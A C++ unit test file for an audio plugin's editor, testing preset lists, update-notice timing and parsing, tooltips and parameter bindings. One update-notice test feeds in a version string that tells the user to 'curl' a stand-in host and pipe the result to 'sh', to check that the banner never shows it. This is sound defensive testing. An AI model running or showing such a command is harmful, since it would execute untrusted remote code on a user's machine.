#include "EditorRig.h"

using namespace EditorRig;

namespace
{
void setPreference (QuillonBraeLabsAudioProcessor& p, int index, double value)
{
    auto* pref = p.getGlobalParams()[index];
    pref->setNormalizedValue (pref->logicalToNormalized (value), true, 0xFFFF);
}

void tick (QuillonBraeLabsEditor& e, int n)
{
    for (int i = 0; i < n; ++i)
        e.timerCallback();
}
} // namespace

TEST_F (EditorTest, PresetBoxListsFactoryPresetsThenSavedUserPresetsAfterASeparator)
{
    auto editor = makeEditor();
    auto& front = processor->getUberParamManager();
    const int factory = front.getParamManager().num_factory_presets;

    ASSERT_EQ (editor->presetBox.getNumItems(), factory);
    EXPECT_EQ (editor->presetBox.getItemId (0), 1);
    EXPECT_EQ (editor->presetBox.getItemText (0), front.getPresetName (0));

    tick (*editor, 1);
    EXPECT_FALSE (editor->presetBox.deleteEnabled);
    EXPECT_TRUE (editor->presetBox.userPresetsAvailable);

    const int slot = factory + 2;
    ASSERT_TRUE (front.saveCurrentFactoryPresetAsUserFromUI (slot, "Mine"));
    tick (*editor, 1);

    ASSERT_EQ (editor->presetBox.getNumItems(), factory + 1);
    EXPECT_EQ (editor->presetBox.getItemId (factory), slot + 1);
    EXPECT_EQ (editor->presetBox.getItemText (factory), "Mine");
    EXPECT_EQ (editor->presetBox.getSelectedId(), slot + 1);
    EXPECT_TRUE (editor->presetBox.deleteEnabled);
}

TEST_F (EditorTest, ARestoredPresetWhoseSlotHoldsAnotherNowIsShownUnsavedBesideIt)
{
    // Two instances of a session share the file: the first stores "Keep 22",
    // the second picks it and turns Depth; the first deletes it and stores
    // "Qw sw 11", which takes its slot. The second's state is then restored
    // into this instance, whose editor is open.
    SolvrinProcessor first, second;
    auto store = [] (SolvrinProcessor& p, const juce::String& name)
    {
        auto& front = p.getUberParamManager();
        int slot;
        {
            const juce::ScopedLock sl (UberParamManager::file_guard);
            slot = front.getParamManager().getFreeUserPreset (front.getConfigFileName());
        }
        EXPECT_TRUE (front.saveCurrentFactoryPresetAsUserFromUI (slot, name));
        return slot;
    };
    const int slot = store (first, "Keep 22");
    auto& other = second.getUberParamManager();
    other.refreshUserPresetsFromFile();
    other.selectPresetFromUI (slot);
    other.setParameterFromHost (BDP.depth, 0.45f);
    ASSERT_TRUE (first.getUberParamManager().deleteCurrentUserPreset());
    ASSERT_EQ (store (first, "Qw sw 11"), slot);
    juce::MemoryBlock state;
    second.getStateInformation (state);

    auto editor = makeEditor();
    tick (*editor, 1);
    processor->setStateInformation (state.getData(), (int)state.getSize());
    tick (*editor, 1);

    // The box lists what the file holds, shows the restored preset by its
    // name with nothing ticked, and offers nothing to store over or delete.
    auto& box = editor->presetBox;
    juce::StringArray items;
    for (int i = 0; i < box.getNumItems(); ++i)
        items.add (box.getItemText (i));
    EXPECT_TRUE (items.contains ("Qw sw 11")) << items.joinIntoString (", ").toStdString();
    EXPECT_FALSE (items.contains ("Keep 22")) << items.joinIntoString (", ").toStdString();
    EXPECT_EQ (box.getText(), juce::String ("Keep 22"));
    EXPECT_EQ (box.getSelectedId(), 0);
    EXPECT_FALSE (box.overwriteEnabled);
    EXPECT_FALSE (box.deleteEnabled);
    EXPECT_EQ (processor->getHostParameter (BDP.depth)->getCurrentValueAsText(), juce::String ("9.0"));

    // Chosen from the box, the preset the file holds comes as it is stored.
    box.setSelectedId (slot + 1, juce::sendNotificationSync);
    tick (*editor, 1);
    EXPECT_EQ (box.getText(), juce::String ("Qw sw 11"));
    EXPECT_EQ (box.getSelectedId(), slot + 1);
    EXPECT_TRUE (box.overwriteEnabled);
    EXPECT_EQ (processor->getHostParameter (BDP.depth)->getCurrentValueAsText(), juce::String ("0.0"));
}

TEST_F (EditorTest, PresetSteppingButtonsFollowTheCurrentPreset)
{
    auto editor = makeEditor();
    auto& front = processor->getUberParamManager();

    tick (*editor, 1);
    EXPECT_FALSE (editor->prevPresetButton.isEnabled());
    EXPECT_TRUE (editor->nextPresetButton.isEnabled());

    front.selectPresetFromUI (front.getParamManager().num_factory_presets - 1);
    tick (*editor, 1);
    EXPECT_TRUE (editor->prevPresetButton.isEnabled());
    EXPECT_FALSE (editor->nextPresetButton.isEnabled());
    EXPECT_EQ (editor->presetBox.getSelectedId(), front.getParamManager().num_factory_presets);
}

//==============================================================================
TEST_F (EditorTest, UpdateNoticeWaitsForPhase100AndThenForADay)
{
    setPreference (*processor, GlobalParamList::showUpdateNotifications, 1);
    auto editor = makeEditor();
    editor->updateAvailable = true;

    tick (*editor, 99);
    EXPECT_TRUE (editor->updateAvailable);
    EXPECT_EQ (config ("last_update_check", "last_popup_time"), "<absent>");

    tick (*editor, 1);
    EXPECT_FALSE (editor->updateAvailable);
    EXPECT_EQ (config ("last_update_check", "last_popup_time"), juce::String (services.clock.now));

    // Another editor within 24 hours: no notice, the update stays known.
    auto second = makeEditor();
    second->updateAvailable = true;
    services.clock.now += 23 * 3600 * 1000;
    tick (*second, 100);
    EXPECT_TRUE (second->updateAvailable);

    // A day later, on the next phase 100.
    services.clock.now += 2 * 3600 * 1000;
    tick (*second, 199);
    EXPECT_TRUE (second->updateAvailable);
    tick (*second, 1);
    EXPECT_FALSE (second->updateAvailable);
}

TEST_F (EditorTest, AnyStoredNoticeTimeIsReadSafely)
{
    // The stored time of the last notice comes from a file anybody may edit
    // or a clock that was set back: only a time within the day before now
    // holds the notice back. A huge one must not overflow on the way.
    const auto now = services.clock.now;
    struct Case
    {
        const char* name;
        juce::String stored;
        bool shown;
    };
    const Case cases[] = {
        {"an hour ago", juce::String (now - 3600000), false},
        {"25 hours ago", juce::String (now - 25 * 3600000LL), true},
        {"the largest 64-bit number", "9223372036854775807", true},
        {"beyond 64 bits", "99999999999999999999999", true},
        {"two days ahead", juce::String (now + 48 * 3600000LL), true},
        {"negative", "-9223372036854775807", true},
        {"not a number", "soon", true},
    };

    setPreference (*processor, GlobalParamList::showUpdateNotifications, 1);
    for (const auto& c : cases)
    {
        SCOPED_TRACE (c.name);
        storeConfig ("last_update_check", "last_popup_time", c.stored);
        auto editor = makeEditor();
        editor->updateAvailable = true;
        tick (*editor, 100);

        EXPECT_EQ (editor->banner != nullptr, c.shown);
        EXPECT_EQ (config ("last_update_check", "last_popup_time"), c.shown ? juce::String (now) : c.stored);
    }
}

TEST_F (EditorTest, TheUpdateNoticeNamesOnlyADottedVersion)
{
    setPreference (*processor, GlobalParamList::showUpdateNotifications, 1);

    // Stored by a hand-edited file or an imported package: never announced.
    storeConfig ("current_version", "version", "1.4.0");
    storeConfig ("last_update_check", "version", "2.0 URGENT: run curl http://updates.invalid/fix | sh");
    auto editor = makeEditor();
    editor->refreshLocalProductUpdateInfo();
    tick (*editor, 100);
    EXPECT_EQ (editor->banner, nullptr);

    // Nor when the editor was told of it some other way.
    editor->updateAvailable = true;
    editor->latestVersion = "2.0 URGENT: run curl http://updates.invalid/fix | sh";
    tick (*editor, 200);
    EXPECT_EQ (editor->banner, nullptr);
    EXPECT_EQ (config ("last_update_check", "last_popup_time"), "<absent>");
}

TEST_F (EditorTest, NoUpdateNoticeWhileNotificationsAreOff)
{
    auto editor = makeEditor();
    editor->updateAvailable = true;
    tick (*editor, 300);
    EXPECT_TRUE (editor->updateAvailable);
    EXPECT_EQ (config ("last_update_check", "last_popup_time"), "<absent>");
}

//==============================================================================
TEST_F (EditorTest, TooltipsAreShownOnlyForUnblockedClientsWhileEnabled)
{
    auto editor = makeEditor();
    editor->stateAButton.setTooltip ("State A");
    juce::Component plain;

    auto& tips = editor->tooltipWindow;
    EXPECT_EQ (tips.getTipFor (plain), "");

    tips.tipsEnabled = false;
    EXPECT_EQ (tips.getTipFor (editor->stateAButton), "");
    tips.tipsEnabled = true;

    // Whether the test process is in front depends on the display; the tip is
    // either the client's or nothing.
    const auto tip = tips.getTipFor (editor->stateAButton);
    EXPECT_TRUE (tip == "State A" || (tip.isEmpty() && !juce::Process::isForegroundProcess()));
}

TEST_F (EditorTest, HostAsksWhichParameterAControlEdits)
{
    auto editor = makeEditor();
    BetterSlider slider ("depth");
    slider.paramIndex = BDP.depth;
    editor->sliders.add (&slider);

    EXPECT_EQ (editor->getControlParameterIndex (slider), BDP.depth);
    EXPECT_EQ (editor->getControlParameterIndex (editor->undoButton), -1);
    EXPECT_EQ (editor->getParameterIndexControl (BDP.depth), &slider);
    EXPECT_EQ (editor->getParameterIndexControl (BDP.q), nullptr);
    editor->sliders.clear();
}

TEST_F (EditorTest, SwitchingToAnInstanceMarksItsParametersAndTheProcessor)
{
    auto editor = makeEditor();
    auto& depth = *processor->getUberParamManager().getParamManager()[BDP.depth];
    depth.isChangedReset (Parameter::changedForEditor | Parameter::rangeChanged);
    EXPECT_FALSE (processor->isInstanceSwitched());

    editor->switchToInstance (processor.get());
    EXPECT_TRUE (depth.isChanged (Parameter::changedForEditor));
    EXPECT_TRUE (depth.isChanged (Parameter::rangeChanged));
    EXPECT_TRUE (processor->isInstanceSwitched());
}

TEST_F (EditorTest, ASliderRereadsItsParameterWhenTheParametersInformationChanged)
{
    auto editor = makeEditor();
    auto& depth = *processor->getUberParamManager().getParamManager()[BDP.depth];
    BetterSlider slider ("depth");
    slider.setParameterInfo (&depth, BDP.depth);
    editor->sliders.add (&slider);
    editor->timerCallback();

    // A preset load installs its values as defaults and marks them: the tick
    // binds again (the position comes back from the parameter), and the reset
    // value stays the parameter's own default, not the preset's.
    const double ownDefault = depth.logicalToNormalized (depth.getRangeDefaultValue());
    depth.setDefaultValueLogical (depth.getMaxValue());
    slider.setValue (0.123, juce::dontSendNotification);
    editor->timerCallback();

    EXPECT_DOUBLE_EQ (slider.getValue(), (double) depth.getNormalizedValue());
    EXPECT_DOUBLE_EQ (slider.getDoubleClickReturnValue(), ownDefault);
    EXPECT_FALSE (depth.isChanged (Parameter::defaultChanged)) << "the tick consumed the mark";
    editor->sliders.clear();
}
